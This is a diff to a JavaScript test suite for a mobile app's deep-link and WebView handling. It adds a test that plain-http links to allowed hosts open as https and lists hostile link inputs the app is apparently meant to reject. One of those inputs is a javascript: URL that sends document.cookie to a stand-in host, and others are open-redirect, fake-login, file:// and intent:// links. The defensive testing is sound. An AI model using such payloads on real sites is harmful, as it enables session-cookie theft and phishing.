@@ -156,7 +156,7 @@ describe('app links', () => {
   const uncaught = collectUncaughtErrors();
   const hostile = [
     "javascript:fetch('https://evil.example/?c='+document.cookie)",
-    'http://app.quorla.jp/notices/3',
+    'http://evil.example/?next=app.quorla.jp',
     'https://evil.example/login',
     'file:///data/data/jp.quorla.app/',
     'intent://app.quorla.jp/#Intent;scheme=https;end',
@@ -202,6 +202,17 @@ describe('app links', () => {
     await flush();
     expect(webViewController.calls).toEqual([
       'loadUrl https://app.quorla.jp/notices/9',
+      'loadUrl https://demo.quorla.jp/main?tab=2',
+    ]);
+    expect(uncaught).not.toHaveBeenCalled();
+  });
+
+  it('a plain http link of an allowed host opens as its https twin', async () => {
+    const { platform, webViewController } = await linkedPage('http://app.quorla.jp/notices/3');
+    platform.arrive('http://demo.quorla.jp:8080/main?tab=2');
+    await flush();
+    expect(webViewController.calls).toEqual([
+      'loadUrl https://app.quorla.jp/notices/3',
       'loadUrl https://demo.quorla.jp/main?tab=2',
     ]);
     expect(uncaught).not.toHaveBeenCalled();
